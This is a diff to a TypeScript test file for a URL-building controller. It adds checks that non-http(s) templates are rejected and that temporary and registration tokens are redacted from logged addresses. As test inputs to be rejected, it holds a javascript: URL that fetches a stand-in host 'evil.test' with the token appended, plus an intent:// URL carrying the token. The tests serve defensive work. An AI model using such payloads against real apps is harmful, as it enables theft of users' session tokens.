@@ -1,3 +1,4 @@
+import { redact } from '../../core/http/redact';
 import { AgentInfoModel, currentAgent } from '../../core/session/agentInfoModel';
 import { settle } from '../../test/controllerTesting';
 import { type AutoAnswer } from '../../test/fakeAdapter';
@@ -193,13 +194,23 @@ describe('a failed preparation leaves no url (the page keeps its spinner)', () =
       failure: /http\(s\)/,
     },
     {
-      name: 'a registration answer naming another scheme',
+      name: 'a template that is not a web page, before any token is asked for',
+      url: 'javascript:fetch("https://evil.test/?"+"<TEMPORARY_TOKEN>")',
+      failure: /http\(s\)/,
+    },
+    {
+      name: 'a template whose scheme is a placeholder',
+      url: '<CHANNEL>://h5.test/?t=<TEMPORARY_TOKEN>',
+      failure: /http\(s\)/,
+    },
+    {
+      name: 'a registration answer naming another scheme, before any token is asked for',
       url: 'https://h5.test/',
       isReg: true,
       answers: {
         '/rvpregistration/token': {
           status: 200,
-          body: { ...regAnswer, url: 'intent://evil#Intent;end' },
+          body: { ...regAnswer, url: 'intent://evil#Intent;S.t=<TEMPORARY_TOKEN>;end' },
         },
       },
       failure: /http\(s\)/,
@@ -228,6 +239,27 @@ describe('values put into the address', () => {
     });
     await reg.open('https://h5.test/', true);
     expect(reg.controller.state.url).toContain('&token=r%2Ft%2B%3D&');
+  });
+
+  it.each([
+    [
+      'the temporary token, bare after "?"',
+      'https://h5.test/x#/p?<CHANNEL>&<TEMPORARY_TOKEN>',
+      false,
+    ],
+    ['the registration token', 'https://h5.test/', true],
+  ])('leaves %s out of the logged address', async (_name, url, isReg) => {
+    const t = setUp({
+      '/rvp-api/temporary/token': { status: 200, body: { temporaryToken: 'tmp/9+Q=' } },
+      '/rvpregistration/token': { status: 200, body: { ...regAnswer, token: 'reg/7+K=' } },
+    });
+    await t.open(url, isReg);
+    const logged = String(redact(t.controller.state.url));
+    expect(logged).toMatch(/^https:\/\/h5\.test\/|^https:\/\/reg\.test\//);
+    for (const token of ['tmp/9+Q=', 'reg/7+K=']) {
+      expect(logged).not.toContain(token);
+      expect(logged).not.toContain(encodeURIComponent(token));
+    }
   });
 });
 
